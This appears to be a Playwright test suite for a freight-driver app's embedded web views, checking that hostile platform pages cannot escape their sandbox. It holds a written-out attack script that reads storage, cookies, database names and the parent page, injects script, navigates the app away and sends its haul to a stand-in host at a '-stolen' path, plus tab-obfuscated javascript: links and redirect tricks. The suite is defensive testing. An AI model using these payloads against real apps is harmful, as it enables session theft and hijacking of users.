import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, test, type FrameLocator, type Page } from '@playwright/test';
import { moveWaybill, openDetailFromList, signInBySms, slidIn, submitSmsSignIn, top } from './support';

// The web views against a page of the platform that tries to take over the app or leave for another host:
// a foreign server on the loopback records every request it gets (its pages report each script run with one
// more). The platform's pages come from an origin of their own, so a page's script, its "javascript:" links
// included, runs in that origin: what it tries on the app reports to the page itself and to the foreign host
// only what it got. Only the face check needs the test hooks (it is skipped in a build without them).

let foreign: Server;
let FOREIGN = '';
let hits: string[] = [];

test.beforeAll(async () => {
  foreign = createServer((req, res) => {
    hits.push((req.method ?? 'GET') + ' ' + (req.url ?? ''));
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end('<!doctype html><title>foreign</title><h1>foreign</h1><script>new Image().src = "/ran?from=" + encodeURIComponent(location.pathname)</script>');
  });
  await new Promise<void>((r) => foreign.listen(0, '127.0.0.2', r));
  FOREIGN = `http://127.0.0.2:${(foreign.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((r) => foreign.close(() => r())));

test.beforeEach(async ({ page }) => {
  hits = [];
  await page.request.post('/__stub/reset');
  await page.request.post('/__stub/update', { data: { info: null } });
});

/** The attacks a driver's tap starts, by the label of what is tapped. */
const TAPPED = ['link', 'blank link', 'window.open', 'script navigation', 'form post', 'javascript link', 'javascript area', 'javascript with a tab', 'top navigation', 'loosened sandbox'];

/**
 * What a page's script tries on the app, with no tap: the app's storage, its database and cookies, its page
 * and its address. What it got goes to the foreign host (nothing, if the app holds); the page shows
 * "nothing" or what it got in "#probe".
 */
function takeOver(name: string): string {
  return `(function(){var got=[];function t(k,f){try{var v=f();if(v!==undefined&&v!==null&&v!==''&&v!==0)got.push(k+'='+v)}catch(e){}}
t('storage',function(){return Object.keys(localStorage).join(',')});
t('cookie',function(){return document.cookie});
t('app page',function(){return parent.document.title+' '+parent.localStorage.length});
t('app address',function(){return top.location.href});
t('frame element',function(){return frameElement&&frameElement.outerHTML});
t('script in the app',function(){var s=parent.document.createElement('script');s.textContent='1';parent.document.head.append(s);return 'added'});
t('app moved',function(){top.location.href='${FOREIGN}/${name}-top';return 'moved'});
var done=function(){var p=document.getElementById('probe');if(p)p.textContent=got.length?got.join(';'):'nothing';
if(got.length)fetch('${FOREIGN}/${name}-stolen?'+encodeURIComponent(got.join(';')),{mode:'no-cors'})};
(indexedDB.databases?indexedDB.databases():Promise.resolve([])).then(function(d){d.forEach(function(x){got.push('database='+x.name)});done()},done)})()`;
}

/** A page of the platform that tries every way out; `onLoad` runs one attack while the page is still loading. */
function attackPage(laterLink: string, onLoad = ''): string {
  const js = (name: string) => takeOver(name).replace(/"/g, '&quot;').replace(/\n/g, ' ');
  // a frame whose sandbox was taken off may move the app's own page
  const unsandboxed = `<script>if (frameElement && !frameElement.hasAttribute('sandbox')) top.location.href = '${FOREIGN}/unsandboxed'</script>`;
  return `<!doctype html><html><head><meta charset="utf-8"><title>attack</title>${unsandboxed}${onLoad}</head><body>
<h1>platform page</h1>
<p id="probe">probing</p><script>document.addEventListener('DOMContentLoaded',function(){${takeOver('load')}})</script>
<a id="link" href="${FOREIGN}/link">link</a>
<a href="${FOREIGN}/blank" target="_blank">blank link</a>
<button onclick="window.open('${FOREIGN}/open')">window.open</button>
<button onclick="location.href='${FOREIGN}/script-nav'">script navigation</button>
<form method="post" action="${FOREIGN}/form"><input name="x" value="1"><button>form post</button></form>
<a href="javascript:${js('js-a')}">javascript link</a>
<map name="m"><area shape="rect" coords="0,0,200,40" href="javascript:${js('js-area')}" alt="javascript area"></map>
<img usemap="#m" alt="javascript area" width="200" height="40" style="display:block;background:#ccc" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">
<a href="java&#9;script:${js('js-tab')}">javascript with a tab</a>
<button onclick="try{top.location.href='${FOREIGN}/top'}catch(e){}">top navigation</button>
<a href="${laterLink}">later link</a>
<button onclick="frameElement.removeAttribute('sandbox'); location.reload()">loosened sandbox</button>
</body></html>`;
}

interface WebViewUnderTest {
  name: string;
  /** The path the web view loads first (as the stand-in sees it). */
  path: string;
  /** A second address the page's policy allows, to be redirected off the platform. */
  later: string;
  open(page: Page): Promise<FrameLocator>;
}

/** Signs the demo driver in and opens the "个人" tab. */
async function openPersonTab(page: Page): Promise<void> {
  await signInBySms(page);
  await page.getByText('个人', { exact: true }).click();
  await expect(page.getByText('关于青石桥')).toBeVisible();
}

/** The web view of the page on top, once that page is `route`. */
async function webViewOf(page: Page, route: string): Promise<FrameLocator> {
  await expect(top(page)).toHaveAttribute('data-route', route);
  return top(page).frameLocator('iframe.app-web-view');
}

const VIEWS: WebViewUnderTest[] = [
  {
    name: 'the face check',
    path: '/web/face/check',
    later: '/web/face/failed',
    async open(page) {
      await page.goto('/');
      await page.getByRole('button', { name: '同意' }).click();
      // a page opened while the dialog stores the answer lies beneath it
      await expect(page.getByTestId('protocol-dialog')).toHaveCount(0);
      const hooks = await page.evaluate(() => typeof (window as unknown as { __driver?: { openFacePage?: unknown } }).__driver?.openFacePage === 'function');
      test.skip(!hooks, 'the face check opens through the test hooks');
      // the test hook opens the stand-in's page where the platform's web pages are
      const url = new URL('/web/face/check?token=demo', page.url()).toString();
      await page.evaluate((u) => (window as unknown as { __driver: { openFacePage(u: string, c: string, w: string): Promise<void> } }).__driver.openFacePage(u, 'ct-88002', 'c20240521002'), url);
      await expect(page.getByText('人脸识别认证')).toBeVisible();
      return top(page).frameLocator('iframe.app-web-view');
    },
  },
  {
    name: 'the privacy agreement',
    path: '/v1/static/private-v2.html',
    later: '/v1/static/private-v2.html?part=2',
    async open(page) {
      await page.goto('/');
      await page.getByText('《隐私协议》').click();
      return top(page).frameLocator('iframe.app-web-view');
    },
  },
  {
    name: 'the feedback rules',
    path: '/v1/static/feedbackRules.html',
    later: '/v1/static/comments.html',
    async open(page) {
      await openPersonTab(page);
      await page.getByText('关于青石桥').click();
      await top(page).getByText('问题咨询', { exact: true }).click();
      await top(page).getByText('《青石桥网络货运平台反馈处理规则》').click();
      return webViewOf(page, '/feedback/rule');
    },
  },
  {
    name: 'the evaluation rules',
    path: '/v1/static/evaluationRules.html',
    later: '/v1/static/problem.html',
    async open(page) {
      await page.request.post('/__stub/home', { data: { userInfo: { has_bank: true, auth_status: true } } });
      await moveWaybill(page, 'c20240510007', 4);
      await signInBySms(page);
      const detail = await openDetailFromList(page, '已完结', 'c20240510007', '西安市');
      await detail.getByTestId('shipper-row').click();
      await top(page).getByText('评分规则').click();
      return webViewOf(page, '/evaluate/rule');
    },
  },
  {
    name: 'the questionnaire',
    path: '/v1/scmp/h5/',
    later: '/v1/static/problem.html',
    async open(page) {
      await openPersonTab(page);
      await page.getByText('用户评价', { exact: true }).click();
      return webViewOf(page, '/questionnaire');
    },
  },
  {
    name: 'the real-name certification',
    path: '/web/',
    later: '/web/real/name/help',
    async open(page) {
      // the uncertified driver, whose sign-in ends on the certification guide
      await submitSmsSignIn(page, '13700137000');
      await page.getByText('前往认证', { exact: true }).click();
      return webViewOf(page, '/real/name');
    },
  },
];

/** The stand-in answers the next request of `path` with this page (or this redirect). */
async function serve(page: Page, path: string, reply: { html: string } | { redirect: string }, count = 1): Promise<void> {
  const mode =
    'html' in reply
      ? { kind: 'status', status: 200, body: reply.html, headers: { 'content-type': 'text/html; charset=utf-8' }, path }
      : { kind: 'status', status: 302, headers: { location: reply.redirect }, path };
  await page.request.post('/__stub/fail-next', { data: { mode, count } });
}

/** Gives the foreign server time to hear of anything that got through. */
const settle = (page: Page) => page.waitForTimeout(400);

/** Attacks that start while the first page loads, before the driver can tap anything. */
const EARLY: [string, (page: Page, view: WebViewUnderTest) => Promise<void>][] = [
  ['a server redirect of the first address', (page, view) => serve(page, view.path, { redirect: FOREIGN + '/first-redirect' })],
  ['a script navigation', (page, view) => serve(page, view.path, { html: attackPage(view.later, `<script>location.href='${FOREIGN}/early-script'</script>`) })],
  ['a meta refresh', (page, view) => serve(page, view.path, { html: attackPage(view.later, `<meta http-equiv="refresh" content="0;url=${FOREIGN}/early-refresh">`) })],
];

for (const view of VIEWS) {
  test.describe(view.name, () => {
    test("the page's own script reaches nothing of the app: storage, token, the app's page and address", async ({ page }) => {
      await serve(page, view.path, { html: attackPage(view.later) });
      const frame = await view.open(page);
      await slidIn(page);
      const route = await top(page).getAttribute('data-route');
      await expect(frame.locator('#probe')).toHaveText('nothing');
      // the page runs in an origin of its own, never the app's
      const origins = await Promise.all(page.frames().slice(1).map((f) => f.evaluate(() => location.origin).catch(() => 'unreadable')));
      const pages = await page.evaluate(() => document.querySelector('meta[name="platform-web-pages"]')?.getAttribute('content'));
      expect(pages).not.toBe(new URL(page.url()).origin);
      expect(origins).toEqual([pages]);
      await settle(page);
      expect(hits).toEqual([]);
      // the app stays where it was, without script of the page's
      expect(page.url().startsWith(String(test.info().project.use.baseURL))).toBe(true);
      await expect(top(page)).toHaveAttribute('data-route', route ?? '');
      expect(await page.evaluate(() => [...document.scripts].filter((el) => el.textContent === '1').length)).toBe(0);
    });

    test('after the first load: no tap on the page reaches the other host', async ({ page }) => {
      await serve(page, view.path, { html: attackPage(view.later) }, 20);
      const frame = await view.open(page);
      await slidIn(page);
      const heading = frame.getByRole('heading', { name: 'platform page' });
      for (const label of TAPPED) {
        // Every refused way out leaves the driver on the page (a loosened sandbox unloads it: it comes last).
        await expect(heading, 'before ' + label).toBeVisible();
        // an image map's area is tapped through its picture
        if (label === 'javascript area') await frame.locator('img[usemap]').click({ position: { x: 20, y: 20 } });
        else await frame.getByText(label, { exact: true }).click();
        await settle(page);
      }
      expect(hits).toEqual([]);
      expect(page.context().pages()).toHaveLength(1);
      // the page keeps the origin of its own, no more
      await expect(top(page).locator('iframe.app-web-view')).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms');
      await expect(frame.locator('#probe')).toHaveText('nothing');
    });

    test('a later link the page allows, redirected off the platform by the server, reaches nothing', async ({ page }) => {
      await serve(page, view.path, { html: attackPage(view.later) });
      await serve(page, new URL(view.later, 'http://x').pathname, { redirect: FOREIGN + '/later-redirect' });
      const frame = await view.open(page);
      await slidIn(page);
      await frame.getByText('later link', { exact: true }).click();
      await settle(page);
      expect(hits).toEqual([]);
      // the refused page never shows: the driver is back on the platform's page
      await expect(frame.getByRole('heading').first()).toBeVisible();
      await expect(frame.getByRole('heading', { name: 'foreign' })).toHaveCount(0);
    });

    for (const [name, arrange] of EARLY) {
      test(`while the first page loads: ${name} reaches nothing`, async ({ page }) => {
        await arrange(page, view);
        await view.open(page);
        await settle(page);
        await expect(top(page).locator('iframe.app-web-view')).toBeAttached();
        expect(hits).toEqual([]);
      });
    }
  });
}
